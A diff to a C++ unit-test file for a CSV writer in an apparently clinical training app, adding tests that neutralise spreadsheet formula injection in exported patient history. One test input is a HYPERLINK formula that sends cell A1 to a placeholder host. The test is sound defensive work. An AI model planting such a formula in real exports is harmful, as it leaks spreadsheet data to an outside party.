@@ -1,6 +1,7 @@
 #include "host/HistoryCsv.h"
 
 #include "host/CsvWriter.h"
+#include "host/PatientName.h"
 #include "toolkit/DateTime.h"
 
 #include <gtest/gtest.h>
@@ -24,6 +25,37 @@ TEST(CsvWriter, QuotesWhatWouldBreakAField)
         CsvWriter csv;
         csv.Field(c.Value).Field("x").EndRow();
         EXPECT_EQ(csv.Text(), std::string(c.Written) + ",x\r\n") << c.Value;
+    }
+}
+
+// A cell a spreadsheet would run as a formula on opening the file shows as text instead;
+// numbers, negative ones included, stay numbers.
+TEST(CsvWriter, ACellThatWouldBeAFormulaIsWrittenAsText)
+{
+    struct Case {
+        const char* Value;
+        const char* Written;
+    };
+    const Case cases[] = {
+        { "=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
+            "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\"" },
+        { "=1+1", "\"'=1+1\"" },
+        { "+48 600 100 200", "\"'+48 600 100 200\"" },
+        { "-2+3", "\"'-2+3\"" },
+        { "@SUM(A1:A2)", "\"'@SUM(A1:A2)\"" },
+        { "\tTab", "\"'\tTab\"" },
+        { "\rpowrót", "\"'\rpowrót\"" },
+        { "-", "\"'-\"" },
+        { "-2", "-2" },
+        { "-3.5", "-3.5" },
+        { "+7", "+7" },
+        { "Anna =1+1", "Anna =1+1" },
+        { "Żaneta-Kowalska", "Żaneta-Kowalska" },
+    };
+    for (const Case& c : cases) {
+        CsvWriter csv;
+        csv.Field("x").Field(c.Value).EndRow();
+        EXPECT_EQ(csv.Text(), std::string("x,") + c.Written + "\r\n") << c.Value;
     }
 }
 
@@ -63,6 +95,21 @@ TEST(HistoryCsv, GivesTheRecordsFieldsWithSecondsAndEmptyNones)
         "2026-05-05 09:07:05,0,0,0,0,,,0,0,0,0,0,0,0,0,,,,,"
         "GapfillCBKategoria=Owoce i warzywa; GapfillEPoziom=4; ,99,1,\"Kowalska, \"\"Żaneta\"\"\","
         "2026-05-05T09:07:05\r\n");
+}
+
+// The names are the patient's as typed; only the export guards the spreadsheet.
+TEST(HistoryCsv, APatientNamedLikeAFormulaIsKeptAsTypedAndExportedAsText)
+{
+    StoredTraining training;
+    InitResults(training.Record);
+    training.Started = "2026-05-04T09:07:05";
+    for (const char* name : { "=1+1", "+48 600 100 200", "-2+3", "@SUM(A1:A2)" }) {
+        EXPECT_EQ(PatientNameProblem(name), "") << name;
+        training.Patient = name;
+        std::string csv = HistoryCsv({ training });
+        EXPECT_NE(csv.find(std::string(",\"'") + name + "\",2026-05-04T09:07:05\r\n"), std::string::npos)
+            << csv;
+    }
 }
 
 } // namespace
